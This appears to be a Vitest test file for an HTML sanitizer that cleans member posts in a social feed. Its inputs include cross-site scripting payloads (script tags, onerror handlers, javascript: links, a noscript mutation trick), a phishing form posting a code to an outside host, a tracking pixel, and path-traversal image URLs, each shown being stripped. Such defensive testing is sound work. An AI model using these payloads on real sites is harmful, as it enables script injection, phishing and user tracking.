// @vitest-environment happy-dom
import '../../fixtures/purifier-dom';

import { beforeAll, describe, expect, it } from 'vitest';

import type { PictureSources } from '../../../feed/markup';

let postMarkup: (text: unknown, sources?: PictureSources) => string;
beforeAll(async () => {
  ({ postMarkup } = await import('../../../feed/markup'));
});

describe('post markup', () => {
  // A "\r\n" makes one break, not two. The "<" in "price < 500" is followed by a space and opens
  // no tag, so that text is escaped. Values that are not strings are accepted as well: undefined
  // gives an empty text and 42 gives '42'.
  it.each([
    ['plain text', 'Jai Velmor', 'Jai Velmor'],
    ['line breaks', 'one\ntwo\r\nthree\rfour', 'one<br>two<br>three<br>four'],
    ['simple markup kept', '<b>Bold</b> and <i>italic</i>', '<b>Bold</b> and <i>italic</i>'],
    ['a script dropped', 'before<script>alert(1)</script>after', 'beforeafter'],
    ['an event attribute dropped', '<img src="x.jpg" onerror="alert(1)">', '<img src="x.jpg">'],
    ['a script link dropped', '<a href="javascript:alert(1)">tap</a>', '<a>tap</a>'],
    [
      'a web link kept',
      '<a href="https://velmor.example/">site</a>',
      '<a href="https://velmor.example/">site</a>',
    ],
    ['"<" in plain text stays text', 'price < 500 & age > 18', 'price &lt; 500 &amp; age &gt; 18'],
    ['breaks inside markup', '<p>first\nsecond</p>', '<p>first<br>second</p>'],
    [
      'a break inside a tag keeps the tag whole',
      '<a\nhref="https://velmor.example/">site</a>',
      '<a href="https://velmor.example/">site</a>',
    ],
    ['nothing', undefined, ''],
    ['a number', 42, '42'],
  ])('%s', (_case, text, html) => {
    expect(postMarkup(text)).toBe(html);
  });
});

describe('hostile member markup', () => {
  const sources: PictureSources = {
    imageserver: 'https://pictures.velmor.example/velmor/',
    origin: 'https://app.velmor.example',
  };
  const OWN = 'https://pictures.velmor.example/velmor/medium/post_1.jpg';

  it.each([
    [
      'a form that asks for the code, a page-wide style and a visit-reporting picture',
      '<form action="http://other.host/x" method=post><input name=code placeholder="Enter your code"><button>OK</button></form><style>*{display:none}</style><img src="http://other.host/pixel">',
      'OK',
    ],
    ['styles, classes and ids', '<p style="color:red" class="x" id="y">t</p>', '<p>t</p>'],
    [
      'frames and plugins',
      '<iframe src="https://other.example"></iframe><object data="x"></object><embed src="x">t',
      't',
    ],
    [
      'what changes the page around the text',
      '<base href="https://other.example/"><meta http-equiv="refresh" content="0;url=https://other.example"><link rel="stylesheet" href="https://other.example/s.css">t',
      't',
    ],
    ['form fields', '<textarea>a</textarea><select><option>b</option></select>', 'ab'],
    [
      'media',
      '<video src="https://other.example/v.mp4" poster="p.jpg"></video><audio src="x"></audio>t',
      't',
    ],
    ['drawings', '<svg><image href="https://other.example/p"></image></svg>t', 't'],
    ['data and aria attributes', '<span data-x="1" aria-label="z">t</span>', '<span>t</span>'],
    [
      'a link keeps only its address',
      '<a href="https://x.example/" onclick="alert(1)" target="_blank" title="t">x</a>',
      '<a href="https://x.example/">x</a>',
    ],
    [
      'links without an allowed scheme',
      '<a href="//other.example/">a</a><a href="data:text/html,hi">b</a><a href=" JaVaScRiPt:alert(1)">c</a>',
      '<a>a</a><a>b</a><a>c</a>',
    ],
    [
      'telephone and mail links',
      '<a href="tel:9000000100">t</a><a href="mailto:a@b.example">m</a>',
      '<a href="tel:9000000100">t</a><a href="mailto:a@b.example">m</a>',
    ],
    ['a picture of the size folders', `<img src="${OWN}" alt="a">`, `<img src="${OWN}" alt="a">`],
    [
      'the picture server outside its size folders',
      '<img src="https://pictures.velmor.example/velmor/private/a.jpg">',
      '',
    ],
    [
      'a climb out of a size folder',
      '<img src="https://pictures.velmor.example/velmor/medium/../../x.jpg">',
      '',
    ],
    [
      'a host that only starts like the picture server',
      '<img src="https://pictures.velmor.example.other.example/velmor/medium/a.jpg">',
      '',
    ],
    ['a protocol-relative picture', '<img src="//other.example/velmor/medium/a.jpg">', ''],
    ['a data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
    ['a picture without an address', '<img alt="x">', ''],
    ["the app's own picture", '<img src="/img/icon.png">', '<img src="/img/icon.png">'],
    ['another set of sizes', `<img src="${OWN}" srcset="https://other.example/p 2x">`, `<img src="${OWN}">`],
    [
      'a closing tag inside an attribute',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
      '',
    ],
  ])('%s', (_case, text, html) => {
    expect(postMarkup(text, sources)).toBe(html);
  });
});

describe('the screen and the server', () => {
  // two programs, one rule: the screen keeps exactly what the server keeps on the way in
  it('keep the same tags and attributes', async () => {
    const screen = await import('../../../feed/markup');
    const server = await import('../../../server/kit/markup');
    expect([...screen.MARKUP_TAGS].sort()).toEqual([...server.MARKUP_TAGS].sort());
    expect(screen.MARKUP_ATTRIBUTES).toEqual(server.MARKUP_ATTRIBUTES);
  });
});
